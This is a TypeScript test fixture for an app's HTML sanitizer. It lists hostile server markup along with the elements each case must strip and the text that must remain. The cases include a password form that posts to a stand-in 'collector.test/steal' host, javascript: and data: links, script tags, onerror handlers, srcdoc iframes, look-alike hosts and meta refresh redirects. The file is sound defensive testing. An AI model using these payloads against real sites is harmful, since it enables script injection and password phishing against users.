/**
 * Server markup that tries to take over the app, each with what must be gone from the result
 * and the text that may stay.
 */
export const HOSTILE_MARKUP: readonly (readonly [
  name: string,
  markup: string,
  gone: string,
  text: string,
])[] = [
  [
    'a style sheet that hides the tab bar',
    '<style>ion-tab-bar { display: none }</style><p>Open day</p>',
    'style',
    'Open day',
  ],
  [
    'a form posting a password elsewhere',
    '<form action="https://collector.test/steal" method="post"><p>Sign in again</p>' +
      '<input type="password" name="pw"><button>Send</button></form>',
    'form, input, button',
    'Sign in again',
  ],
  [
    'other form controls',
    '<select><option>One</option></select><textarea>Notes</textarea><p>Pick</p>',
    'select, option, textarea',
    'Pick',
  ],
  [
    'a full-screen fixed cover',
    '<div style="position: fixed; inset: 0; width: 100vw; height: 100vh; z-index: 99999; ' +
      'background: #fff">Cover</div>',
    '[style]',
    'Cover',
  ],
  [
    'a box sized and moved beyond the text',
    '<p style="margin-top: -500px; padding: 900px; transform: scale(40); min-height: 100vh">Big box</p>',
    '[style]',
    'Big box',
  ],
  [
    'a style value that loads or computes',
    '<span style="background-color: url(https://collector.test/t.png); color: expression(alert(1)); ' +
      'font-family: var(--x)">Styled</span>',
    '[style]',
    'Styled',
  ],
  ['a screen-filling font', '<span style="font-size: 400px">Huge</span>', '[style]', 'Huge'],
  [
    'an SVG link the link handler cannot see',
    '<svg><a href="https://collector.test/"><text>Tap</text></a></svg><p>After</p>',
    'svg, a',
    'After',
  ],
  ['MathML', '<math><mi xlink:href="https://collector.test/">x</mi></math><p>Sum</p>', 'math, mi', 'Sum'],
  [
    'classes and ids that pick up the app’s layout or shadow the document',
    '<p class="ion-page" id="cart" name="forms">Plain</p>',
    '[class], [id], [name]',
    'Plain',
  ],
  [
    'embedded objects, base, meta and link elements',
    '<object data="https://collector.test/x.swf"></object><embed src="https://collector.test/e">' +
      '<base href="https://collector.test/"><meta http-equiv="refresh" content="0;url=https://collector.test/">' +
      '<link rel="stylesheet" href="https://collector.test/x.css"><p>Body</p>',
    'object, embed, base, meta, link',
    'Body',
  ],
  [
    'a link with a script or data address',
    '<a href="javascript:alert(1)">One</a> <a href="data:text/html,hi">Two</a> <a href="vbscript:x">Three</a>',
    '[href]',
    'One Two Three',
  ],
  [
    'a frame on another host, a look-alike host or another port',
    '<iframe src="https://collector.test/embed/1"></iframe>' +
      '<iframe src="https://www.youtube.com.collector.test/embed/1"></iframe>' +
      '<iframe src="https://www.youtube.com:8443/embed/1"></iframe><p>Frames</p>',
    'iframe',
    'Frames',
  ],
  [
    'a frame with a script, plain http or inline address',
    '<iframe src="javascript:alert(1)"></iframe><iframe src="http://www.youtube.com/embed/1"></iframe>' +
      '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe><p>Frames</p>',
    'iframe',
    'Frames',
  ],
  [
    'scripts and handlers',
    '<p onclick="alert(1)">Tap</p><img src="x" onerror="alert(2)"><script>alert(3)</script>',
    'script, [onclick], [onerror]',
    'Tap',
  ],
];

/** Formatting that must survive, with an allowed video. */
export const FRIENDLY_MARKUP =
  '<h2>Term dates</h2><p><b>Bold</b>, <i>italic</i>, <u>underlined</u> and ' +
  '<span style="color: #c00; font-weight: 600; font-size: 18px; text-align: center; position: absolute">red</span>.</p>' +
  '<ul><li>First</li></ul><ol start="3"><li>Third</li></ol>' +
  '<table><thead><tr><th>Day</th></tr></thead><tbody><tr><td colspan="2">Monday</td></tr></tbody></table>' +
  '<a href="https://studio.test/about">About us</a><img src="https://cdn.test/hall.jpg" alt="Hall">' +
  '<iframe src="https://www.youtube.com/embed/abc123" width="4000" height="3000" allow="camera; microphone" ' +
  'sandbox="allow-top-navigation allow-popups" style="position: fixed"></iframe>';
